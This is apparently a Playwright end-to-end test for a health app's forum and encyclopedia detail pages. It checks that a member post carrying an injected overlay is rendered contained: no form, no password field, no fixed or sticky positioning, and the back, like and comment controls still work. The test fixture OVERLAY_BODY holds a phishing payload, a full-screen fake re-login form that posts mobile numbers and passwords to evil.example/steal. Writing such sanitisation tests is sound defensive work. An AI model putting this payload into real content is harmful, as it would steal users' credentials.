// A member publishes a post whose body tries to cover the screen with a fake sign-in form. The
// post detail and the article detail show it inside its own box: the back control, the like
// button and the comment bar still take taps, and nothing asks for a password.
import type { APIRequestContext, Page } from '@playwright/test';
import { mkdirSync } from 'node:fs';
import { test, expect } from '../support/e2e/fixtures';
import { signedInMember, type SignedIn } from '../support/e2e/apiSignIn';
import { CMS } from '../support/e2e/members';

const SHOTS = '/work/shots/h-safe';
const top = (page: Page) => page.locator('.olv-page.is-top');
// A tap that something else would swallow fails at once instead of waiting for the test's end.
const TAP = { timeout: 3000 };

const OVERLAY_BODY =
  '<p style="color: #2dcc70; font-size: 16px">八段锦每天练十分钟</p>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background: rgba(0, 0, 0, 0.85); color: #fff">登录已过期</div>' +
  '<form action="https://evil.example/steal" method="post" style="position: fixed; top: 0; left: 0; right: 0; z-index: 100000; background: #fff; padding: 40px">' +
  '<p>请重新登录</p><input name="mobile" placeholder="手机号"><input type="password" name="password" placeholder="密码"><button>登录</button></form>' +
  '<div style="position: sticky; bottom: 0; z-index: 99999; height: 80px; margin-top: -300px; background: red">遮住评论栏</div>';

async function publish(request: APIRequestContext, member: SignedIn, title: string): Promise<number> {
  const res = await request.post(CMS, {
    data: { method: 'articles.forumPlateIssue', accessToken: member.accessToken, user_id: member.user_id, type_id: 701, title, content: OVERLAY_BODY },
  });
  const reply = await res.json();
  expect(reply.status).toBeTruthy();
  return Number(reply.data.id);
}

/** Nothing the body brought can take a password or cover the screen. */
async function expectContained(page: Page): Promise<void> {
  const body = top(page).locator('.rich-text');
  await expect(body).toContainText('八段锦每天练十分钟');
  await expect(body).toContainText('登录已过期');
  await expect(body.locator('form, input, button')).toHaveCount(0);
  await expect(page.locator('input[type="password"]')).toHaveCount(0);
  const style = await body.evaluate((el) => Array.from(el.querySelectorAll('[style]'), (e) => e.getAttribute('style')).join(' '));
  expect(style).not.toMatch(/fixed|sticky|z-index|margin-top:\s*-/);
}

test('an overlay post stays in its box on the post detail: back, like and the comment bar still take taps', async ({ page, request }) => {
  const member = await signedInMember(page, request);
  const title = `遮罩帖 ${Date.now()}`;
  await publish(request, member, title);

  await page.goto('/#/pagesC/luntan/taolunban?type_id=701');
  await top(page).locator('[data-test="post-card"]').filter({ hasText: title }).click();
  await expect(page).toHaveURL(/#\/pagesC\/luntan\/luntan-xq\?article_id=/);
  await expectContained(page);
  mkdirSync(SHOTS, { recursive: true });
  await page.screenshot({ path: `${SHOTS}/overlay-post.png` });

  const likes = top(page).locator('[data-test="like-count"]');
  await expect(likes).toHaveText('0');
  await top(page).getByRole('button', { name: '点赞' }).click(TAP);
  await expect(likes).toHaveText('1');

  await top(page).getByPlaceholder('发表评论').click(TAP);
  await top(page).getByPlaceholder('发表评论').fill('盖不住评论栏');
  await top(page).getByRole('button', { name: '发送评论' }).click(TAP);
  await expect(top(page).locator('.comment', { hasText: '盖不住评论栏' })).toBeVisible();

  await top(page).getByRole('button', { name: '返回' }).click(TAP);
  await expect(page).toHaveURL(/#\/pagesC\/luntan\/taolunban\?type_id=701$/);
});

test('the same body as an article on the encyclopedia detail: the title bar and the comment bar still take taps', async ({ page, request }) => {
  const member = await signedInMember(page, request);
  // A forum post is an article of the CMS: the article detail shows it by the same id.
  const id = await publish(request, member, `遮罩文章 ${Date.now()}`);

  await page.goto('/#/pagesC/jkbk/jkbk?cms_name=健康百科');
  await expect(page.getByRole('heading', { name: '健康百科' })).toBeVisible();
  await page.evaluate((to) => (location.hash = to), `#/pagesC/jkbk/jkbk-xq?content_id=${id}`);
  await expect(page).toHaveURL(/jkbk-xq\?content_id=/);
  await expectContained(page);
  await page.screenshot({ path: `${SHOTS}/overlay-article.png` });

  await top(page).getByPlaceholder('发表评论').fill('文章也盖不住');
  await top(page).getByRole('button', { name: '发送评论' }).click(TAP);
  await expect(top(page).locator('.comment', { hasText: '文章也盖不住' })).toBeVisible();

  await top(page).getByTestId('title-bar').getByRole('button', { name: '返回' }).click(TAP);
  await expect(page).toHaveURL(/jkbk\?cms_name=/);
});
